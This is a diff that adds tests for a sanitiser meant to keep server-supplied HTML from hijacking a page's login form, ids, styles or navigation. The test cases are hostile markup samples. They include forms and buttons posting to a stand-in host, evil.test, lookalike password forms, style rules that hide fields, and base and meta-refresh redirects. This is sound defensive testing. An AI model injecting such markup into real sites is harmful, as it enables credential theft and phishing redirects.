@@ -4,6 +4,7 @@ import {
   checkAppStatusHandler,
   enterKeyFunction,
   popcenter,
+  setServerHtml,
   showAlert,
   showAppStatusPopup,
   showConfirmation,
@@ -214,6 +215,46 @@ describe("app status", () => {
     expect(status().querySelector("a")?.hasAttribute("href")).toBe(false);
     status().querySelector("button")!.click();
     expect(isOpen("AppStatus_Model_Popup")).toBe(false);
+  });
+});
+
+describe("server markup cannot take the page's ids, styles or forms", () => {
+  // Each hostile piece of markup through the one writer, and what is left of it.
+  it.each([
+    ["a style element", "<p>notice</p><style>#email,#loginBtn{display:none}</style>", "<p>notice</p>"],
+    ["a style element first in the text", "<style>#email{display:none}</style><p>notice</p>", "<p>notice</p>"],
+    ["a style element inside svg", "<svg><style>#email{display:none}</style></svg>", "<svg></svg>"],
+    ["a style sheet link", '<link rel="stylesheet" href="https://evil.test/x.css"><p>a</p>', "<p>a</p>"],
+    [
+      "a form with an action",
+      '<form action="https://evil.test/" method="post"><input type="password"><button>Go</button></form>',
+      '<input type="password"><button>Go</button>',
+    ],
+    [
+      "a lookalike sign-in form with the page's ids and names",
+      '<form id="loginform"><input id="email" name="email" value="x"><input name="password" value="y"></form>',
+      '<input value="x" name="user-content-email" id="user-content-email"><input value="y" name="user-content-password">',
+    ],
+    [
+      "controls that point at the page's form and fields",
+      '<label for="email">E</label><button form="loginform" formaction="https://evil.test/" commandfor="login_Model_Popup" command="close">x</button>',
+      '<label for="user-content-email">E</label><button commandfor="user-content-login_Model_Popup" command="close">x</button>',
+    ],
+    ["a base", '<base href="https://evil.test/"><a href="/site/x">x</a>', '<a href="/site/x">x</a>'],
+    ["a meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>b</p>', "<p>b</p>"],
+    ["an inline style stays", '<p style="color: red">c</p>', '<p style="color: red">c</p>'],
+  ])("%s", (_case, markup, left) => {
+    const target = document.createElement("div");
+    setServerHtml(target, markup);
+    expect(target.innerHTML).toBe(left);
+  });
+
+  it("the page's own form and fields stay the ones found by id and name", () => {
+    showAppStatusPopup("info", '<form id="loginform"><input id="email" name="email" value="x"></form>');
+    expect(document.getElementById("loginform")?.parentElement).toBe(document.body);
+    expect(document.getElementById("email")?.closest("form")?.id).toBe("loginform");
+    const page = document.getElementById("loginform") as HTMLFormElement;
+    expect(page.elements.namedItem("email")).toBe(document.querySelector("#loginform > input"));
   });
 });
 
